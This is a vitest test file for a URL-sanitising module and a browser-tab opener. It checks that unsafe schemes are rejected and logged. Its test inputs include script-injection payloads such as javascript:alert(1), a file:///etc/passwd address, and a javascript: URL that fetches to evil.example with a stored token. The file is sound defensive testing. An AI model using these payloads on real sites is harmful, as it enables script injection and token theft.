import { describe, expect, it } from 'vitest';
import { frameAddress, linkHref, openableAddress, safeFrameUrl, safeHttpUrl } from './safe-address.ts';
import { openInBrowserTab } from './browser-tab.ts';
import { FakeBrowserTab } from '../testing/fakes.ts';

const BASE = 'https://app.example/index.html';

class Log {
  lines: string[] = [];
  warn(message: string) {
    this.lines.push(message);
  }
}

describe('addresses taken from documents', () => {
  it.each([
    ['https://a.example/x?y=1', 'https://a.example/x?y=1', 'https://a.example/x?y=1'],
    ['  http://a.example/  ', 'http://a.example/', null],
    ['/relative/page', 'https://app.example/relative/page', 'https://app.example/relative/page'],
    ['//cdn.example/p', 'https://cdn.example/p', 'https://cdn.example/p'],
    ['javascript:alert(1)', null, null],
    [' JaVaScRiPt:alert(1)', null, null],
    ['java\tscript:alert(1)', null, null],
    ['\u0001javascript:alert(1)', null, null],
    ['data:text/html,<script>1</script>', null, null],
    ['blob:https://app.example/1', null, null],
    ['vbscript:x', null, null],
    ['file:///etc/passwd', null, null],
    ['capacitor://localhost/x', null, null],
    ['mailto:a@b.example', null, null],
    ['http://[::1', null, null],
    ['', null, null],
    [42, null, null],
    [{ href: 'https://a.example/' }, null, null],
  ])('%j: link %j, frame %j', (address, link, frame) => {
    expect(safeHttpUrl(address, BASE)).toBe(link);
    expect(safeFrameUrl(address, BASE)).toBe(frame);
  });

  it('a frame on plain http passes only from the page’s own origin', () => {
    expect(safeFrameUrl('http://127.0.0.1:8100/widgets/tiempo.html', 'http://127.0.0.1:8100/')).toBe(
      'http://127.0.0.1:8100/widgets/tiempo.html',
    );
    expect(safeFrameUrl('/widgets/tiempo.html', 'http://127.0.0.1:8100/')).toBe('http://127.0.0.1:8100/widgets/tiempo.html');
    expect(safeFrameUrl('http://127.0.0.1:8200/widgets/tiempo.html', 'http://127.0.0.1:8100/')).toBeNull();
    expect(safeFrameUrl('http://app.example/x', BASE)).toBeNull();
  });

  it('without a base only absolute addresses pass', () => {
    expect(safeHttpUrl('/relative')).toBeNull();
    expect(safeHttpUrl('https://a.example/')).toBe('https://a.example/');
  });

  it('a refused address is logged once, by its scheme only', () => {
    const log = new Log();
    expect(openableAddress('javascript:fetch("//evil.example/?"+localStorage.pianoToken)', log, BASE)).toBeNull();
    expect(openableAddress('javascript:fetch("//evil.example/?"+localStorage.pianoToken)', log, BASE)).toBeNull();
    expect(frameAddress('http://a.example/', log, BASE)).toBeNull();
    expect(openableAddress('', log, BASE)).toBeNull();
    expect(openableAddress(undefined, log, BASE)).toBeNull();
    expect(log.lines).toEqual([
      'address refused: javascript: is not a web address',
      'frame address refused: http: is not a secure web address',
    ]);
  });

  it('an address that passes is handed on as written', () => {
    expect(openableAddress('  /es/registro-sh/ ', undefined, BASE)).toBe('/es/registro-sh/');
    expect(linkHref('https://a.example', BASE)).toBe('https://a.example');
  });

  it('a link gets no href rather than an unsafe one', () => {
    expect(linkHref('javascript:alert(1)', BASE)).toBeUndefined();
  });
});

describe('openInBrowserTab', () => {
  it.each([
    [true, 'https://www.example/p', ['https://www.example/p']],
    [false, 'https://www.example/p', []],
    [true, 'javascript:alert(1)', []],
    [true, 'data:text/html,x', []],
  ])('with a tab available: %s, %s opens %j', async (available, url, opened) => {
    const tab = new FakeBrowserTab();
    tab.available = available;
    await openInBrowserTab(tab, url);
    expect(tab.opened).toEqual(opened);
  });

  it('asks before it opens, and passes the failure of the opening on', async () => {
    const calls: string[] = [];
    const tab = {
      isAvailable: async () => (calls.push('asked'), true),
      open: async (url: string) => {
        calls.push(`open ${url}`);
        throw new Error('no tab');
      },
    };
    await expect(openInBrowserTab(tab, 'https://www.example/x')).rejects.toThrow('no tab');
    expect(calls).toEqual(['asked', 'open https://www.example/x']);
  });

  it('a refused address is not even asked about, and is logged', async () => {
    const log = new Log();
    const tab = new FakeBrowserTab();
    await openInBrowserTab(tab, 'javascript:alert(document.domain)', log);
    expect(tab.opened).toEqual([]);
    expect(log.lines).toEqual(['address refused: javascript: is not a web address']);
  });
});
